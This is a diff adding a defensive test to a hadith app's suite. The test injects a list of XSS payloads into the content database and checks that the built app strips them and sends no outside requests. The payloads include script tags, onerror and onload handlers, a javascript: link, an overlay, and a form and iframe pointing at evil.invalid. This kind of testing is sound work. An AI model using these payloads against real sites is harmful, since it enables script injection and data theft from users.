@@ -1,5 +1,11 @@
+import { execFileSync } from "node:child_process";
+import { cpSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
 import type { Page } from "playwright-core";
-import { describe, expect, it } from "vitest";
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { parse, stringify } from "yaml";
+import { serveBuiltApp } from "../scripts/serve.mjs";
 import {
   appUrl,
   control,
@@ -154,5 +160,101 @@ describe("the app under its Content-Security-Policy", () => {
       ).toMatch(/^default-src 'self'/);
     });
     expect(await violations()).toEqual([]);
+  });
+});
+
+/** What a hostile copy of the database puts into the first hadith's translation. */
+const HOSTILE_HTML = [
+  "<p>Hostile text</p>",
+  "<script>window.hostileRan = 'script'</script>",
+  '<img src="https://evil.invalid/pixel.png" onerror="window.hostileRan = \'onerror\'">',
+  '<form action="https://evil.invalid/steal"><input name="q" value="x"><button>Send form</button></form>',
+  '<div style="position:fixed;inset:0;z-index:99999;background:red">Overlay</div>',
+  '<svg onload="window.hostileRan = \'svg\'"><circle r="50"></circle></svg>',
+  "<p><a href=\"javascript:window.hostileRan = 'link'\">Hostile link</a></p>",
+  '<iframe src="https://evil.invalid/frame"></iframe>',
+  '<link rel="stylesheet" href="https://evil.invalid/style.css">',
+].join("\n");
+
+describe("a hostile database", () => {
+  let work: string;
+  let hostile: Awaited<ReturnType<typeof serveBuiltApp>>;
+
+  // The release built from a copy of the content whose first translation carries the payloads,
+  // served by the app's own server.
+  beforeAll(async () => {
+    work = mkdtempSync(join(tmpdir(), "velunor-hostile-"));
+    const content = join(work, "content");
+    cpSync("content", content, { recursive: true });
+    const first = join(content, "hadiths/01.yaml");
+    const hadith = parse(readFileSync(first, "utf8")) as { en: { translation: string } };
+    hadith.en.translation = HOSTILE_HTML;
+    writeFileSync(first, stringify(hadith));
+    const database = join(work, "hadith.db");
+    execFileSync("node", [
+      "scripts/build-content.mjs",
+      "--content",
+      content,
+      "--out",
+      database,
+      "--snapshot",
+      join(work, "first-screen-snapshot.json"),
+    ]);
+    execFileSync(
+      "npx",
+      ["vite", "build", "--logLevel", "error", "--emptyOutDir", "--outDir", join(work, "dist")],
+      { env: { ...process.env, VELUNOR_CONTENT_DIR: content, VELUNOR_DATABASE: database } },
+    );
+    hostile = await serveBuiltApp(0, join(work, "dist"));
+  });
+
+  afterAll(async () => {
+    await hostile?.server.close();
+    if (work) rmSync(work, { recursive: true, force: true });
+  });
+
+  it("runs no script of its texts, lets no request leave the app, and covers nothing", async () => {
+    const { context, page } = await openPhone();
+    const origin = new URL(hostile.url).origin;
+    const outside: string[] = [];
+    context.on("request", (request) => {
+      if (new URL(request.url()).origin !== origin) outside.push(request.url());
+    });
+    page.on("dialog", (dialog) => outside.push(`dialog: ${dialog.message()}`));
+    await page.goto(hostile.url);
+    await homeScreen(page).open("Hadith 1").click();
+    const text = page.getByRole("article").first();
+    await step("the text is drawn without its payloads", async () => {
+      await text.getByText("Hostile text").waitFor();
+      expect(await text.getByRole("button", { name: "Send form" }).count()).toBe(0);
+      expect(await text.locator("img, svg, form, input, iframe, script, link, style").count()).toBe(
+        0,
+      );
+      const attributes = await text.evaluate((article) =>
+        [...article.querySelectorAll(".main-html-data *")].flatMap((element) =>
+          element.getAttributeNames(),
+        ),
+      );
+      expect(attributes.filter((name) => name === "style" || name.startsWith("on"))).toEqual([]);
+    });
+    await step("a tap on its link goes nowhere", async () => {
+      await text.getByText("Hostile link").click();
+      expect(page.url()).toBe(`${hostile.url}#/content_hadith_page?hadithId=1`);
+    });
+    await step("nothing covers the page's controls", async () => {
+      await control(page, "Play").click({ trial: true });
+      await control(page, "Next").click({ trial: true });
+      const positioned = await text.evaluate(
+        (article) =>
+          [...article.querySelectorAll("*")].filter((element) =>
+            ["fixed", "absolute"].includes(getComputedStyle(element).position),
+          ).length,
+      );
+      expect(positioned).toBe(0);
+    });
+    expect(await page.evaluate(() => (window as { hostileRan?: string }).hostileRan)).toBe(
+      undefined,
+    );
+    expect(outside).toEqual([]);
   });
 });
